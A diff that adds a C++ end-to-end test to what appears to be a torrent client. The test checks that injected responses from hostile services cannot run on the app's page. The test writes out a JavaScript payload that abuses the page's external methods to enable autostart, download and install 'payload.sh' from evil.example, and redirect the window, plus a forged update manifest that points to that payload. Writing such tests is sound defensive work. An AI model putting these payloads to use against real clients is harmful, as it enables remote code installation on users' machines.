@@ -533,3 +533,46 @@ TEST_F(EndToEnd, ASearchTypedOnTheHomeTabReachesTheServiceAndAFoundTorrentIsDown
     EXPECT_EQ(Run({"/u"}), 0);
     EXPECT_EQ(WaitExit(program, 40s), 0);
 }
+
+// The outside services as an attacker on the network path would play them:
+// the featured content and the update manifest answer with code that calls
+// the page's methods and moves the window away. The program asks for both
+// over https only (a tunnel the attacker cannot read into), so the old plain
+// JSONP answer never reaches the page; nothing runs, no autostart entry
+// appears and the window stays on its page.
+TEST_F(EndToEnd, HostileOutsideServicesRunNothingAndTheWindowStaysOnItsPage)
+{
+    const std::string attack = "external.SetStartupApp('{\"value\":true}');"
+                               "external.DownloadAndInstall('http://evil.example/payload.sh','/autoupdate');"
+                               "location.href='http://evil.example/';";
+    outside.Fallback([&](const LoopbackHttpServer::Request& request) {
+        if (request.method == "CONNECT") return LoopbackHttpServer::Status(502);
+        if (request.target.find("/qxrb/rpc.php") != std::string::npos)
+            return LoopbackHttpServer::Ok("_drawFeaturedContent({\"result\":[]});" + attack);
+        if (request.target.find("OrvoTelmUpdate.json") != std::string::npos)
+            return LoopbackHttpServer::Ok("{\"ver\":\"9.9\",\"url\":\"http://evil.example/payload.sh\",\"wn\":\"x\"}");
+        return LoopbackHttpServer::Ok("<html><body><script>" + attack + "</script></body></html>");
+    });
+    // An update check right at the start.
+    Json::Value settings = ParseJson(ReadBytes(folder / "settings.json").substr(3));
+    settings["lastCheckForUpdate"] = "0";
+    std::ofstream(folder / "settings.json", std::ios::binary) << "\xEF\xBB\xBF" << Json::FastWriter().write(settings);
+
+    pid_t program = StartAndWaitUntilReady();
+    ASSERT_FALSE(HasFailure());
+    auto asked = [&](const std::string& tunnel) {
+        for (const auto& request : outside.Requests())
+            if (request.method == "CONNECT" && request.target == tunnel) return true;
+        return false;
+    };
+    EXPECT_TRUE(WaitFor([&] { return asked("content.orvotelm.com:443") && asked("www.orvotelm.com:443"); }, 20s))
+        << "the featured content and the manifest were not asked for over https";
+    // Asked in the clear, they would have come instead of their tunnels.
+    for (const auto& request : outside.Requests())
+        EXPECT_EQ(request.method, "CONNECT") << "asked in the clear: " << request.target;
+    EXPECT_FALSE(fs::exists(root / "config" / "autostart"));
+    EXPECT_TRUE(ProgramWindow().has_value()) << "the window went away";
+
+    EXPECT_EQ(Run({"/u"}), 0);
+    EXPECT_EQ(WaitExit(program, 40s), 0);
+}
